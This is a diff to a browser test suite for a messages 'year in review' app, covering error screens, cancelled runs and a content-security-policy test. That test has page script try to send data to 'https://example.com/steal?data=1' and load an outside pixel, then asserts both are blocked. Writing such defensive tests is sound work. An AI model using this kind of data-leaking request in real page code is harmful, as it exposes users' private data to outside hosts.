@@ -34,6 +34,35 @@ async function watchProgress(page) {
   return () => page.evaluate(() => window.__progressSeen);
 }
 
+test("the page's policy blocks what a script of the page would fetch from outside", async () => {
+  const { page, requests, context } = await openPage(browser);
+  const outcome = await page.evaluate(async () => {
+    window.__blocked = [];
+    document.addEventListener('securitypolicyviolation',
+      (event) => window.__blocked.push(`${event.effectiveDirective} ${event.blockedURI}`));
+    const fetched = await fetch('https://example.com/steal?data=1').then(() => 'fetched', () => 'refused');
+    const image = await new Promise((resolve) => {
+      const img = new Image();
+      img.onload = () => resolve('loaded');
+      img.onerror = () => resolve('refused');
+      img.src = 'https://example.com/pixel.png';
+    });
+    return { fetched, image };
+  });
+  // The reports come as events of their own (no timer: the page's clock stands still).
+  const blocked = () => page.evaluate(() => window.__blocked.slice().sort());
+  for (let i = 0; i < 100 && (await blocked()).length < 2; i++) await new Promise((resolve) => setTimeout(resolve, 20));
+  outcome.blocked = await blocked();
+  assert.deepEqual(outcome, {
+    fetched: 'refused',
+    image: 'refused',
+    blocked: ['connect-src https://example.com/steal?data=1', 'img-src https://example.com/pixel.png'],
+  });
+  // Never even asked of the network.
+  assert.deepEqual(requests, [PAGE_URL]);
+  await context.close();
+});
+
 test('the built page loads nothing but itself and renders in its own fonts', async () => {
   const { page, requests, pageErrors, context } = await openPage(browser);
   assert.deepEqual(requests, [PAGE_URL]);
@@ -111,12 +140,24 @@ test('the screens hold their fixed texts and the badge shows the year under revi
 });
 
 test('the access check leads to the screen its answer calls for', async (t) => {
+  const noAccess = (reason) => ({ result: { hasAccess: false, reason } });
+  const BUSY = 'Messages is busy right now — try again in a moment';
+  const DAMAGED = 'The Messages database looks damaged';
+  const UNREADABLE = 'The Messages database could not be read';
+  const failure = (name, reason, message) => ({
+    name, answer: noAccess(reason), screen: 'screen-error', message, detail: reason,
+  });
+  // Only a denial is cured by granting access; every other failure gets the
+  // error screen in plain words, with the host's text underneath for support.
   const cases = [
     { name: 'access', answer: ACCESS, screen: 'screen-loading', analysed: true },
-    { name: 'no database', answer: { result: { hasAccess: false, reason: 'not_found' } }, screen: 'screen-error', message: NO_DATABASE },
-    { name: 'denied', answer: { result: { hasAccess: false, reason: 'permission_denied' } }, screen: 'screen-permission' },
-    { name: 'no reason', answer: { result: { hasAccess: false } }, screen: 'screen-permission' },
-    { name: 'reason shown nowhere', answer: { result: { hasAccess: false, reason: 'EPERM <i>x</i>' } }, screen: 'screen-permission' },
+    { name: 'no database', answer: noAccess('not_found'), screen: 'screen-error', message: NO_DATABASE },
+    { name: 'denied', answer: noAccess('permission_denied'), screen: 'screen-permission' },
+    failure('a locked store', 'query_error: database is locked', BUSY),
+    failure('a file that is not a database', 'query_error: file is not a database', DAMAGED),
+    failure('an empty file', 'query_error: no such table: message', DAMAGED),
+    failure('any other reason, markup shown literally', 'error: EPERM <i>x</i>', UNREADABLE),
+    { name: 'no reason', answer: { result: { hasAccess: false } }, screen: 'screen-error', message: UNREADABLE },
     {
       name: 'check failed, markup shown literally',
       answer: { error: 'Command check_permissions not found <b>&amp;</b>' },
@@ -136,10 +177,15 @@ test('the access check leads to the screen its answer calls for', async (t) => {
         ? [['check_permissions'], ['analyze_messages', { year: 2031 }]]
         : [['check_permissions']]);
       if (c.message !== undefined) {
-        assert.equal(await textOf(page, '#error-message'), c.message);
-        assert.equal(await page.evaluate(() => document.getElementById('error-message').children.length), 0);
+        assert.deepEqual(await page.evaluate(() => {
+          const box = document.getElementById('error-message');
+          return {
+            message: box.firstChild.textContent,
+            detail: box.querySelector('.error-detail')?.textContent,
+            elements: box.querySelectorAll('*').length,
+          };
+        }), { message: c.message, detail: c.detail, elements: c.detail ? 1 : 0 });
       }
-      assert.equal(await page.evaluate(() => document.body.textContent.includes('EPERM')), false);
       await context.close();
     });
   }
@@ -268,6 +314,49 @@ test('a second run starts again at 0 % with a fresh analysis, after Start Over o
   await page.clock.runFor(500);
   assert.equal(await textOf(page, '.bloomed-card.active .badge'), '✨ 1999 ✨', 'the deck is built from the new record');
   assert.equal((await bridgeCalls(page)).filter(([name]) => name === 'analyze_messages').length, 3);
+  await context.close();
+});
+
+test("Let's Go after going back starts a fresh run; the abandoned run's answer is dropped", async () => {
+  const { page, context } = await openPage(browser, { bridge: { check_permissions: [ACCESS], analyze_messages: ['hold'] } });
+  await clickAt(page, '#btn-get-started');
+  await page.clock.runFor(900);
+  assert.deepEqual(await progress(page), { width: '30%', text: 'Counting your emojis...' });
+  // Start Over and every other way back go through the welcome screen.
+  await page.evaluate(() => showScreen('welcome'));
+
+  await clickAt(page, '#btn-get-started');
+  assert.equal(await activeScreen(page), 'screen-loading');
+  assert.deepEqual(await bridgeCalls(page), [
+    ['check_permissions'], ['analyze_messages', { year: 2031 }], ['check_permissions'], ['analyze_messages', { year: 2031 }],
+  ]);
+  // The first run's ticker is gone: the bar counts for the new run alone.
+  await page.clock.runFor(300);
+  assert.deepEqual(await progress(page), { width: '10%', text: 'Reading your messages...' });
+
+  await settle(page, { result: emptyYear(1999) }); // the abandoned run answers
+  await page.clock.runFor(1000);
+  assert.equal(await activeScreen(page), 'screen-loading');
+  assert.deepEqual(await progress(page), { width: '40%', text: 'Counting your emojis...' });
+  assert.equal(await page.evaluate(() => bloomedData), null);
+
+  await settle(page, { result: emptyYear(2031) });
+  await page.clock.runFor(500);
+  assert.equal(await activeScreen(page), 'screen-bloomed');
+  assert.equal(await textOf(page, '.bloomed-card.active .badge'), '✨ 2031 ✨');
+  await context.close();
+});
+
+test("an abandoned run's failure shows no error over the new run", async () => {
+  const { page, context } = await openPage(browser, { bridge: { check_permissions: [ACCESS], analyze_messages: ['hold'] } });
+  await clickAt(page, '#btn-get-started');
+  await page.evaluate(() => showScreen('welcome'));
+  await clickAt(page, '#btn-get-started');
+  await settle(page, { error: 'disk I/O error' });
+  assert.equal(await activeScreen(page), 'screen-loading');
+  await settle(page, { result: emptyYear(2031) });
+  await page.clock.runFor(500);
+  assert.equal(await activeScreen(page), 'screen-bloomed');
   await context.close();
 });
 
